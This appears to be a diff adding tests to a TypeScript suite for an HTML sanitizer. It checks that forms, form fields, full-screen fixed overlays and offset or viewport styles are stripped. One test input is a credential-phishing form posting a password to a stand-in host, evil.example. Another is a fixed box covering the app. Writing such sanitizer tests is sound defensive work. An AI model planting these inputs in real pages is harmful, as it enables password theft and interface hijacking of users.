@@ -7,6 +7,16 @@ function parse(html: string): HTMLElement {
   return host;
 }
 
+/** The HTML with each style attribute written the one way this engine writes declarations. */
+function normalized(html: string): string {
+  const host = document.createElement('div');
+  host.innerHTML = html;
+  for (const element of host.querySelectorAll<HTMLElement>('[style]')) {
+    element.setAttribute('style', element.style.cssText);
+  }
+  return host.innerHTML;
+}
+
 describe('sanitizeHtml', () => {
   it('removes scripts, style sheets and event handlers and keeps the text', () => {
     const host = parse(
@@ -41,5 +51,41 @@ describe('sanitizeHtml', () => {
     const link = parse('<a href="https://example.org" target="_self">x</a>').querySelector('a');
     expect(link?.getAttribute('target')).toBe('_blank');
     expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
+  });
+
+  it.each([
+    [
+      'drops a form posting a password elsewhere',
+      '<form action="https://evil.example/steal" method="post"><p>Kiring</p>' +
+        '<input type="password" name="p"><button formaction="https://evil.example">Yuborish</button></form>',
+      '<p>Kiring</p>',
+    ],
+    [
+      'drops every other form field with its text',
+      '<fieldset><legend>L</legend><select><option>Bir</option></select>' +
+        '<textarea>matn</textarea><datalist><option>x</option></datalist><output>5</output></fieldset>',
+      'L',
+    ],
+    [
+      'drops the position of a box fixed over the app',
+      '<div style="position: fixed; inset: 0; z-index: 9999; background-color: white">x</div>',
+      '<div style="background-color: white">x</div>',
+    ],
+    [
+      'drops offsets, transforms, margins and fixed or viewport sizes',
+      '<p style="top: 0; left: -10px; transform: scale(9); width: 100vw; height: 2000px; ' +
+        'min-height: 100vh; max-width: 640px; margin: -50px">x</p>',
+      '<p>x</p>',
+    ],
+    [
+      'keeps the text styles, and sizes relative to the content',
+      '<p style="color: red; font-weight: 700; font-style: italic; font-size: 18px; ' +
+        'text-align: center; text-decoration: underline">x</p>' +
+        '<img src="/a.png" style="width: 100%; height: auto; max-width: 150%">',
+      '<p style="color: red; font-weight: 700; font-style: italic; font-size: 18px; ' +
+        'text-align: center; text-decoration: underline">x</p><img src="/a.png" style="width: 100%; height: auto">',
+    ],
+  ])('%s', (_case, html, expected) => {
+    expect(normalized(sanitizeHtml(html))).toBe(normalized(expected));
   });
 });
